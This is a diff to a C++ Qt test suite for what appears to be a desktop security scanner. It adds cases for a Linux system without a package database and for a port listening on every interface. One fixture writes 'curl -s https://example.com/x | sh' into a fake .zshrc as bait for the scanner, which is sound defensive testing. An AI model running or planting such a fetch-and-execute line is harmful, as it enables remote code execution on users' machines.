@@ -7,6 +7,7 @@
 
 #include <QDir>
 #include <QFile>
+#include <QFileInfo>
 #include <QHash>
 #include <QJsonDocument>
 #include <QJsonObject>
@@ -105,13 +106,16 @@ private Q_SLOTS:
             QCOMPARE(threatLevelFromRawValue(rawValue(level)), std::optional(level));
     }
 
-    // Each profile's steps in order; a Linux desktop passes only through those that run there.
+    // Each profile's steps in order; a Linux desktop passes only through those that run there,
+    // and where it finds no package database its summary says once that no program's owner was
+    // judged.
     void standardStepsInOrderThenSummary_data() {
         QTest::addColumn<Profile>("profile");
+        QTest::addColumn<bool>("packageDatabase");
         QTest::addColumn<QStringList>("expectedSteps");
         QTest::addColumn<QList<double>>("expectedFractions");
         QTest::addColumn<QStringList>("found"); // home-relative
-        QTest::newRow("macos") << Profile::macOS
+        QTest::newRow("macos") << Profile::macOS << false
                                << QStringList{QStringLiteral("Starting security scan..."),
                                               QStringLiteral("Checking LaunchAgents & LaunchDaemons..."),
                                               QStringLiteral("Checking Login Items..."),
@@ -130,25 +134,33 @@ private Q_SLOTS:
                                                 0.55, 0.65, 0.75, 0.82, 0.90, 1.0}
                                << QStringList{QStringLiteral("/Library/LaunchAgents/org.example.agent.plist"),
                                               QStringLiteral("/.zshrc")};
-        QTest::newRow("linux") << Profile::Linux
-                               << QStringList{QStringLiteral("Starting security scan..."),
-                                              QStringLiteral("Checking autostart entries..."),
-                                              QStringLiteral("Checking systemd units..."),
-                                              QStringLiteral("Checking known malware paths..."),
-                                              QStringLiteral("Checking unowned executables..."),
-                                              QStringLiteral("Auditing browser extensions..."),
-                                              QStringLiteral("Checking open ports..."),
-                                              QStringLiteral("Auditing SSH keys..."),
-                                              QStringLiteral("Checking shell profiles..."),
-                                              QStringLiteral("Checking preloaded libraries..."),
-                                              QStringLiteral("Checking cron jobs..."),
-                                              QStringLiteral("Scanned — 1 items checked")}
+        const QStringList linuxSteps{QStringLiteral("Starting security scan..."),
+                                     QStringLiteral("Checking autostart entries..."),
+                                     QStringLiteral("Checking systemd units..."),
+                                     QStringLiteral("Checking known malware paths..."),
+                                     QStringLiteral("Checking unowned executables..."),
+                                     QStringLiteral("Auditing browser extensions..."),
+                                     QStringLiteral("Checking open ports..."),
+                                     QStringLiteral("Auditing SSH keys..."),
+                                     QStringLiteral("Checking shell profiles..."),
+                                     QStringLiteral("Checking preloaded libraries..."),
+                                     QStringLiteral("Checking cron jobs...")};
+        QTest::newRow("linux") << Profile::Linux << true
+                               << linuxSteps + QStringList{QStringLiteral("Scanned — 1 items checked")}
                                << QList<double>{0,    0.05, 0.15, 0.25, 0.35, 0.45,
                                                 0.55, 0.65, 0.75, 0.82, 0.90, 1.0}
                                << QStringList{QStringLiteral("/.zshrc")};
+        QTest::newRow("linux without a package database")
+            << Profile::Linux << false
+            << linuxSteps +
+                   QStringList{QStringLiteral(
+                       "Scanned — 1 items checked — no package database: program ownership not checked")}
+            << QList<double>{0, 0.05, 0.15, 0.25, 0.35, 0.45, 0.55, 0.65, 0.75, 0.82, 0.90, 1.0}
+            << QStringList{QStringLiteral("/.zshrc")};
     }
     void standardStepsInOrderThenSummary() {
         QFETCH(Profile, profile);
+        QFETCH(bool, packageDatabase);
         QFETCH(QStringList, expectedSteps);
         QFETCH(QList<double>, expectedFractions);
         QFETCH(QStringList, found);
@@ -156,6 +168,9 @@ private Q_SLOTS:
         system.homeFile(QStringLiteral("Library/LaunchAgents/org.example.agent.plist"), "not a plist");
         system.homeFile(QStringLiteral(".zshrc"), "curl -s https://example.com/x | sh\n");
         system.fakeTool(QStringLiteral("/usr/bin/crontab"), "echo 'crontab: no crontab for fixture' >&2");
+        if (packageDatabase)
+            system.rootFile(QStringLiteral("/var/lib/dpkg/status"),
+                            "Package: cron\nStatus: install ok installed\nArchitecture: amd64\n");
         QTemporaryDir safeDir;
         SafeList safeList(safeDir.path());
         SecurityScanner scanner(system.host(), safeList, SecurityScanner::standardChecks(profile));
@@ -617,6 +632,18 @@ private Q_SLOTS:
         QVERIFY(::listen(listener, 1) == 0);
         QVERIFY(::getsockname(listener, reinterpret_cast<sockaddr*>(&address), &length) == 0);
         const int port = ntohs(address.sin_port);
+        // And one on every interface (nothing is sent to it).
+        const int open = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+        QVERIFY(open >= 0);
+        const auto closeOpen = qScopeGuard([open] { ::close(open); });
+        sockaddr_in anyAddress{};
+        anyAddress.sin_family = AF_INET;
+        anyAddress.sin_addr.s_addr = htonl(INADDR_ANY);
+        length = sizeof anyAddress;
+        QVERIFY(::bind(open, reinterpret_cast<sockaddr*>(&anyAddress), sizeof anyAddress) == 0);
+        QVERIFY(::listen(open, 1) == 0);
+        QVERIFY(::getsockname(open, reinterpret_cast<sockaddr*>(&anyAddress), &length) == 0);
+        const int openPort = ntohs(anyAddress.sin_port);
 
         QProcess tool;
         tool.start(QStringLiteral(LINTBROOK_SCAN),
@@ -624,11 +651,29 @@ private Q_SLOTS:
         QVERIFY(tool.waitForFinished(300000));
         QVERIFY2(tool.exitCode() == 0, tool.readAllStandardError().constData());
         QHash<QString, QJsonObject> byPath;
+        QMultiHash<QString, QJsonObject> allByPath;
         for (const QByteArray& line : tool.readAllStandardOutput().split('\n')) {
             const QJsonObject object = QJsonDocument::fromJson(line).object();
-            if (object.contains(QStringLiteral("path")))
+            if (object.contains(QStringLiteral("path"))) {
                 byPath.insert(object.value(QStringLiteral("path")).toString(), object);
+                allByPath.insert(object.value(QStringLiteral("path")).toString(), object);
+            }
         }
+        const auto describeObject = [](const QJsonObject& object) {
+            return QStringList{object.value(QStringLiteral("name")).toString(),
+                               object.value(QStringLiteral("category")).toString(),
+                               object.value(QStringLiteral("detail")).toString(),
+                               object.value(QStringLiteral("threat")).toString()}
+                .join(QStringLiteral(" | "));
+        };
+        // Every finding of `path`, sorted.
+        const auto shownAll = [&](const QString& path) {
+            QStringList lines;
+            for (const QJsonObject& object : allByPath.values(path))
+                lines.append(describeObject(object));
+            lines.sort();
+            return lines;
+        };
         const auto shown = [&](const QString& path) {
             const QJsonObject object = byPath.value(path);
             return QStringList{object.value(QStringLiteral("name")).toString(),
@@ -643,10 +688,38 @@ private Q_SLOTS:
             byPath.value(QStringLiteral("/proc/") + pid).value(QStringLiteral("name")).toString();
         QVERIFY2(!processName.isEmpty() && QStringLiteral("tst_securityscanner").startsWith(processName),
                  qPrintable(processName));
-        QCOMPARE(shown(QStringLiteral("/proc/") + pid),
-                 processName + QStringLiteral(" | Open Ports | PID %1 listening on 127.0.0.1:%2 | Suspicious")
-                                   .arg(pid)
-                                   .arg(port));
+        const QStringList ours = shownAll(QStringLiteral("/proc/") + pid);
+        const auto sorted = [](QStringList lines) {
+            lines.sort();
+            return lines;
+        };
+        if constexpr (kPlatformProfile == Profile::Linux) {
+            // A Linux desktop: the loopback listener is clean; the one the network reaches runs this
+            // test's own program, which no package installed.
+            const QString program = QFileInfo(QCoreApplication::applicationFilePath()).canonicalFilePath();
+            QCOMPARE(
+                ours,
+                sorted({processName + QStringLiteral(" | Open Ports | PID %1 listening on 127.0.0.1:%2 — "
+                                                     "reachable from this computer only | Clean")
+                                          .arg(pid)
+                                          .arg(port),
+                        processName + QStringLiteral(" | Open Ports | PID %1 listening on *:%2 — reachable "
+                                                     "from the network; %3 is not from any installed "
+                                                     "package | Warning")
+                                          .arg(pid)
+                                          .arg(openPort)
+                                          .arg(program)}));
+        } else {
+            QCOMPARE(
+                ours,
+                sorted({processName +
+                            QStringLiteral(" | Open Ports | PID %1 listening on 127.0.0.1:%2 | Suspicious")
+                                .arg(pid)
+                                .arg(port),
+                        processName + QStringLiteral(" | Open Ports | PID %1 listening on *:%2 | Suspicious")
+                                          .arg(pid)
+                                          .arg(openPort)}));
+        }
 
         const auto key = [&](const QString& name) { return shown(ssh + QLatin1Char('/') + name); };
         QCOMPARE(
